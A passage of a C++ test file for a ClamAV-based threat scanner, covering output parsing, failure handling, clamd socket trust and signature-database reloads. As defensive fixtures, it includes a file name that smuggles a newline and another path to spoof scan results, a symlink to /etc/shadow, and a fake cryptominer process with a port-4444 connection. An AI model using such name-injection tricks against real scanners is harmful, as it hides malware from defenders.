  // Scan yields just the ClamAV hit, stamped with the time passed in; clamscan adds .UNOFFICIAL to
  // names from this unsigned database.
  auto found = s.Scan(1700000000);
  ASSERT_EQ(found.size(), 1u);
  EXPECT_EQ(found[0].ToJSON(),
            R"({"type":"clamav","name":"Vesk.Test.UNOFFICIAL","path":")" + planted +
                R"(","score":10,"severity":"high","reasons":["ClamAV 命中病毒特征: )"
                R"(Vesk.Test.UNOFFICIAL"],"time":1700000000})");

  // A scanner path that does not exist gives no findings instead of failing the scan.
  cfg.Clamav.Path = db.file("no-such-scanner");
  Scanner missing(cfg, fixturePaths(db.path()));
  EXPECT_TRUE(missing.scanClamAV().empty());
}

TEST(ScanClamAV, CheckRunsTheScannerOnceAndNamesWhyItCannotScan) {
  if (!command::look("clamscan")) GTEST_SKIP() << "clamscan is not installed";
  TempDir db;
  db.write("good/test.hdb", base::md5Hex("x") + ":1:Vesk.Test\n");
  db.write("malformed/test.hdb", "not a signature line\n");
  std::filesystem::create_directories(db.file("empty"));
  struct Case {
    const char* dbDir;    // "" = the scanner itself is missing
    const char* failure;  // "" = it can scan
  } cases[] = {
      {"good", ""},
      {"empty", ": exit status 2: LibClamAV Error: cli_loaddbdir: No supported database files"},
      {"malformed", ": exit status 2: LibClamAV Error: cli_loadhash: Problem parsing database"},
      {"absent", ": exit status 2: LibClamAV Error: cl_load(): No such file or directory"},
      {"", ": not found"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.dbDir);
    std::string wrapper = db.file("no-such-scanner");
    if (*c.dbDir) {
      wrapper = db.write(std::string("clamscan-") + c.dbDir,
                         "#!/bin/sh\nexec clamscan -d " + db.file(c.dbDir) + " \"$@\"\n");
      std::filesystem::permissions(wrapper, std::filesystem::perms::owner_all);
    }
    config::Threat cfg = baseCfg();
    cfg.Clamav.Enabled = true;
    cfg.Clamav.Path = wrapper;
    Status got = Scanner(cfg, fixturePaths(db.path())).CheckClamAV();
    if (!*c.failure) {
      EXPECT_TRUE(got.ok()) << got.error();
      continue;
    }
    ASSERT_FALSE(got.ok());
    // The error starts with the scanner path, the exit status and the first LibClamAV error; only
    // that start is compared.
    EXPECT_EQ(got.error().rfind(wrapper + c.failure, 0), 0u) << got.error();
  }
}

// A file whose name holds a newline and another file's path: listed whole, the
// scanner would write "<dir>/evil" on one line and "<clean path>: <sig> FOUND" on
// the next, reporting the clean file.
TEST(ScanClamAV, ANameWithANewlineCannotReportAnotherFile) {
  if (!command::look("clamscan")) GTEST_SKIP() << "clamscan is not installed";
  TmpTree t("vesk-clam-spoof-");
  TempDir db;
  std::string body = "vesk clamav spoof body\n";
  std::string clean = t.write("clean.txt", "nothing here");
  std::string spoof = t.write("evil\n" + clean, body);
  std::string real = t.write("real.bin", body);
  db.write("test.hdb", base::md5Hex(body) + ":" + std::to_string(body.size()) + ":Vesk.Spoof\n");
  std::string wrapper = db.write(
      "clamscan-wrapper", "#!/bin/sh\nexec clamscan -d " + db.file("test.hdb") + " \"$@\"\n");
  std::filesystem::permissions(wrapper, std::filesystem::perms::owner_all);

  config::Threat cfg = baseCfg();
  cfg.ScanDirs = {t.path()};
  cfg.Clamav.Enabled = true;
  cfg.Clamav.Path = wrapper;
  Scanner s(cfg, fixturePaths(db.path()));
  logging::Capture log;
  auto found = s.scanClamAV();
  // Only real.bin is reported; the file with the newline is left off the list, with a warning that
  // shows its name escaped.
  EXPECT_EQ(pathsOf(found), std::vector<std::string>{real});
  EXPECT_TRUE(log.has("[W] threat clamav skips " + t.path() + "/evil\\n" + clean +
                      ": control characters in the name"))
      << base::join(log.lines(), "\n");
}

// Only results for files on the list count; the list holds regular files only.
TEST(ScanClamAV, ResultsForFilesNotHandedOverAreIgnoredAndCounted) {
  TmpTree t("vesk-clam-list-");
  TempDir dir;
  std::string a = t.write("a.bin", "a");
  std::string b = t.write("deep/1/2/3/4/5/b.bin", "b");
  t.symlink("link", "/etc/shadow");
  t.mkfifo("pipe");
  // The stub never scans: it copies the file named by --file-list, records where that was, prints
  // hits for a, the link, a file outside the tree, a line with no colon and b, then exits 1 as
  // clamscan does on a hit.
  std::string wrapper = dir.write(
      "clamscan-wrapper",
      "#!/bin/sh\nfor a in \"$@\"; do case $a in --file-list=*) cp \"${a#--file-list=}\" " +
          dir.file("list") + "; echo \"${a#--file-list=}\" >" + dir.file("where") +
          ";; esac; done\nprintf '%s\\n' '" + a + ": Sig.A FOUND' '" + t.path() +
          "/link: Sig.L FOUND' '/etc/passwd: Sig.P FOUND' 'garbage FOUND' '" + b +
          ": Sig.B FOUND'\nexit 1\n");
  std::filesystem::permissions(wrapper, std::filesystem::perms::owner_all);
  config::Threat cfg = baseCfg();
  cfg.ScanDirs = {t.path()};
  cfg.Clamav.Enabled = true;
  cfg.Clamav.Path = wrapper;
  Scanner s(cfg, fixturePaths(dir.path()));
  logging::Capture log;
  auto found = s.scanClamAV();
  EXPECT_EQ(pathsOf(found), (std::vector<std::string>{a, b}));
  // The list holds one path per line, a and b only: the link and the fifo are left off, while b,
  // six levels deep, is included.
  EXPECT_EQ(testing::readAll(dir.file("list")), a + "\n" + b + "\n");
  // Three of the five result lines name no listed file; they go into one warning, not into
  // findings.
  EXPECT_TRUE(
      log.has("[W] threat " + wrapper + ": 3 result lines name no file that was scanned, ignored"))
      << base::join(log.lines(), "\n");
  std::string listPath(base::trim(testing::readAll(dir.file("where"))));
  EXPECT_FALSE(listPath.empty());
  EXPECT_FALSE(std::filesystem::exists(listPath));  // removed after the run

  // With no list, every FOUND line is unmatched.
  ClamAVHits none = clamAVHitsFor("/x: A FOUND\n", {});
  EXPECT_TRUE(none.hits.empty());
  EXPECT_EQ(none.unmatched, 1u);
}

TEST(ScanClamAV, OneRunForAllDirectoriesAndAWarningPerFailure) {
  if (!command::look("clamscan")) GTEST_SKIP() << "clamscan is not installed";
  TmpTree a("vesk-clam-a-");
  TmpTree b("vesk-clam-b-");
  TempDir db;
  std::string body = "vesk clamav test body\n";
  std::string inA = a.write("x.bin", body);
  std::string inB = b.write("y.bin", body);
  db.write("good/test.hdb", base::md5Hex(body) + ":" + std::to_string(body.size()) + ":Vesk.T\n");
  std::filesystem::create_directories(db.file("empty"));
  // The wrapper counts its runs and uses the database directory named in "use".
  db.write("use", "empty");
  std::string wrapper = db.write("clamscan-wrapper", "#!/bin/sh\necho run >> " + db.file("runs") +
                                                         "\nexec clamscan -d " + db.path() +
                                                         "/$(cat " + db.file("use") + ") \"$@\"\n");
  std::filesystem::permissions(wrapper, std::filesystem::perms::owner_all);

  config::Threat cfg = baseCfg();
  cfg.ScanDirs = {a.path(), b.path()};
  cfg.Clamav.Enabled = true;
  cfg.Clamav.Path = wrapper;
  Scanner s(cfg, fixturePaths(db.path()));
  // Reset so the failure counter holds only this test's runs.
  telemetry::ResetCounters();
  logging::Capture log;
  EXPECT_TRUE(s.scanClamAV().empty());
  EXPECT_TRUE(s.scanClamAV().empty());
  auto warnings = [&] {
    size_t n = 0;
    for (const auto& l : log.lines())
      n += l.find("cannot scan: exit status 2") != std::string::npos;
    return n;
  };
  // Two failures, one warning: a failure right after a failure is not logged again, while
  // kClamAVFailed counts each.
  EXPECT_EQ(warnings(), 1u) << base::join(log.lines(), "\n");
  EXPECT_TRUE(log.hasSubstring("No supported database files found"))
      << base::join(log.lines(), "\n");
  double failures = 0;
  for (const auto& c : telemetry::Counters())
    if (c.name == telemetry::kClamAVFailed) failures += c.value;
  EXPECT_EQ(failures, 2);

  db.write("use", "good");
  auto found = s.scanClamAV();
  // After recovery one run covers both directories, and the recovery is logged.
  EXPECT_EQ(pathsOf(found), (std::vector<std::string>{inA, inB}));
  EXPECT_TRUE(log.hasSubstring("scans again")) << base::join(log.lines(), "\n");
  EXPECT_EQ(testing::readAll(db.file("runs")), "run\nrun\nrun\n");  // one run per scan

  db.write("use", "empty");
  EXPECT_TRUE(s.scanClamAV().empty());
  // A failure after a success warns again.
  EXPECT_EQ(warnings(), 2u);
}

// A private clamd on a socket of its own, over a database the test writes.
class PrivateClamd {
 public:
  // Writes a one-file database and a config giving clamd its own socket, database and temporary
  // directory, then starts clamd in the foreground with its output in clamd.out; daemon_ holds
  // that process.
  PrivateClamd(const TempDir& dir, const std::string& dbText) {
    dir.write("clamd-db/test.hdb", dbText);
    conf_ =
        dir.write("clamd.conf", "LocalSocket " + dir.file("clamd.ctl") + "\nDatabaseDirectory " +
                                    dir.file("clamd-db") + "\nTemporaryDirectory " + dir.path() +
                                    "\nForeground yes\n");
    daemon_ = std::make_unique<testing::Child>(
        std::vector<std::string>{"/usr/sbin/clamd", "--config-file=" + conf_},
        dir.file("clamd.out"));
    // Waits up to 300 × 100 ms for the socket to answer; the test asserts on it afterwards.
    for (int i = 0; i < 300 && !clamdAnswers(dir.file("clamd.ctl")); ++i) ::usleep(100000);
  }
  const std::string& conf() const { return conf_; }

 private:
  std::string conf_;
  std::unique_ptr<testing::Child> daemon_;
};

TEST(ScanClamAV, ARunningClamdIsUsedThroughClamdscan) {
  if (::access("/usr/sbin/clamd", X_OK) != 0 || !command::look("clamdscan")) {
    GTEST_SKIP() << "clamav-daemon is not installed";
  }
  TmpTree a("vesk-clamd-a-");
  TmpTree b("vesk-clamd-b-");
  TempDir dir;
  std::string body = "vesk clamd test body\n";
  std::string inA = a.write("x.bin", body, 0600);
  std::string inB = b.write("sub/y.bin", body, 0600);
  PrivateClamd clamd(dir, base::md5Hex(body) + ":" + std::to_string(body.size()) + ":Vesk.D\n");
  ASSERT_TRUE(clamdAnswers(dir.file("clamd.ctl"))) << testing::readAll(dir.file("clamd.out"));
  // The stub only records each start, so any clamscan run shows in runs.
  std::string wrapper =
      dir.write("clamscan-wrapper", "#!/bin/sh\necho run >> " + dir.file("runs") + "\n");
  std::filesystem::permissions(wrapper, std::filesystem::perms::owner_all);

  config::Threat cfg = baseCfg();
  cfg.ScanDirs = {a.path(), b.path()};
  cfg.Clamav.Enabled = true;
  cfg.Clamav.Path = wrapper;
  SystemPaths paths = fixturePaths(dir.path());
  // The scanner finds the socket through this clamd.conf.
  paths.clamdConf = clamd.conf();
  Scanner s(cfg, paths);
  auto found = s.scanClamAV();
  EXPECT_EQ(pathsOf(found), (std::vector<std::string>{inA, inB}));
  ASSERT_FALSE(found.empty());
  EXPECT_EQ(found[0].Name, "Vesk.D.UNOFFICIAL");
  EXPECT_EQ(testing::readAll(dir.file("runs")), "");  // clamscan was not started

  // A socket in a directory others may write to could be anyone's: not used.
  std::filesystem::permissions(dir.path(), std::filesystem::perms::others_write,
                               std::filesystem::perm_options::add);
  EXPECT_FALSE(trustedClamdSocket(dir.file("clamd.ctl")));
  EXPECT_TRUE(s.scanClamAV().empty());
  // With the socket refused, the scanner starts clamscan, the stub, which reports nothing.
  EXPECT_EQ(testing::readAll(dir.file("runs")), "run\n");
  EXPECT_FALSE(trustedClamdSocket(dir.file("clamd.conf")));  // not a socket
}

TEST(ScanClamAV, FailureTextsAndClamdSocket) {
  // Exit 0 is clean and 1 with FOUND lines means hits; neither is a failure.
  EXPECT_EQ(clamAVFailure(0, false, "x"), "");
  EXPECT_EQ(clamAVFailure(1, false, "/a: X FOUND"), "");
  // Exit 2 gives the status and the LibClamAV error line; the ERROR line after it is dropped.
  EXPECT_EQ(clamAVFailure(2, false,
                          "LibClamAV Error: cli_loaddbdir(): No supported database files found\n"
                          "ERROR: Can't open file or directory\n"),
            "exit status 2: LibClamAV Error: cli_loaddbdir(): No supported database files found");
  // The flag marks a timeout; -2 without it reads as a start failure.
  EXPECT_EQ(clamAVFailure(-1, true, ""), "timed out");
  EXPECT_EQ(clamAVFailure(-2, false, ""), "could not start");
  EXPECT_LE(clamAVFailure(2, false, "ERROR: " + std::string(5000, 'e')).size(), 300u);
  // Commented lines and LocalSocketGroup are passed over and the path is trimmed; a config with
  // only a TCP socket gives no path.
  EXPECT_EQ(clamdSocketPath("# LocalSocket /no\nLocalSocketGroup x\n  LocalSocket  /run/c.ctl \n"),
            "/run/c.ctl");
  EXPECT_EQ(clamdSocketPath("TCPSocket 3310\n"), "");
  EXPECT_FALSE(clamdAnswers("/nonexistent/clamd.ctl"));
}

TEST(ScanClamAV, ParsesFoundLines) {
  using Hits = std::vector<std::pair<std::string, std::string>>;
  // Lines are trimmed, \r included, and the path ends at the last colon, so /tmp/a:b keeps its
  // own; a FOUND line with no colon comes back whole with an empty name, and OK and warning lines
  // are dropped.
  EXPECT_EQ(parseClamAVOutput("/tmp/x: Eicar-Sig FOUND\n"
                              "/tmp/ok: OK\n"
                              "  /tmp/z:Win.Trojan.A FOUND  \r\n"
                              "LibClamAV Warning: something\n"
                              "odd FOUND\n"
                              "/tmp/a:b: Name FOUND"),
            (Hits{{"/tmp/x", "Eicar-Sig"},
                  {"/tmp/z", "Win.Trojan.A"},
                  {"odd FOUND", ""},
                  {"/tmp/a:b", "Name"}}));
}

TEST(Scanner, ScanStoresLatestAndReloadsTheDatabase) {
  TempDir root;
  FakeProcRoot proc(root.file("proc"));
  proc.add({7, "kinsing", {"kinsing"}, "/usr/bin/kinsing", "/", {"socket:[9]"}});
  // An established connection to 0x115C = 4444 through inode 9, held by kinsing.
  proc.setNet(tcpLine(0, "0100007F:A000", "0100007F:115C", "01", "9"), "");
  root.write("etc/ld.so.preload", "/lib/x.so");

  Scanner plain(baseCfg(), fixturePaths(root.path()));
  EXPECT_FALSE(plain.HasDB());
  EXPECT_TRUE(plain.Latest().empty());
  EXPECT_EQ(FindingsJSON(plain.Latest()), "null");
  // With no database, ReloadDB succeeds and every count is 0.
  Result<DBCounts> zero = plain.ReloadDB();
  ASSERT_TRUE(zero.ok());
  EXPECT_EQ(zero.value(), DBCounts{});
  EXPECT_EQ(plain.DBCounts().ToJSON(), R"({"md5":0,"sha256":0,"patterns":0,"files":0})");

  auto found = plain.Scan(1700000123);
  std::vector<std::string> types;
  for (const auto& f : found) {
    types.push_back(f.Type);
    EXPECT_EQ(f.Time, 1700000123.0);
  }
  // Scan runs processes, persistence and network in that order and stamps each finding with the
  // time given.
  EXPECT_EQ(types, (std::vector<std::string>{"process", "persistence", "network"}));
  EXPECT_EQ(FindingsJSON(plain.Latest()), FindingsJSON(found));

  TempDir db;
  config::Threat cfg = baseCfg();
  cfg.SignatureDB.Enabled = true;
  cfg.SignatureDB.Path = db.path();
  auto s = NewScanner(cfg, fixturePaths(root.path()));
  EXPECT_EQ(s->DBCounts(), DBCounts{});
  // A line with only an MD5 loads: one md5 signature from one file, in the order md5, sha256,
  // patterns, files.
  db.write("a.hdb", base::md5Hex("a") + "\n");
  Result<DBCounts> counts = s->ReloadDB();
  ASSERT_TRUE(counts.ok()) << counts.error();
  EXPECT_EQ(counts.value(), (DBCounts{1, 0, 0, 1}));
  std::filesystem::remove_all(db.path());
  EXPECT_FALSE(s->ReloadDB().ok());
  EXPECT_EQ(s->DBCounts(), (DBCounts{1, 0, 0, 1})) << "the previous signatures stay";

  // An empty path, or a database not enabled, leaves the scanner with none.
  cfg.SignatureDB.Path = "";
  EXPECT_FALSE(NewScanner(cfg)->HasDB());
  cfg.SignatureDB.Path = "/nonexistent";
  cfg.SignatureDB.Enabled = false;
  EXPECT_FALSE(NewScanner(cfg)->HasDB());
}

}  // namespace
}  // namespace vesk::threat
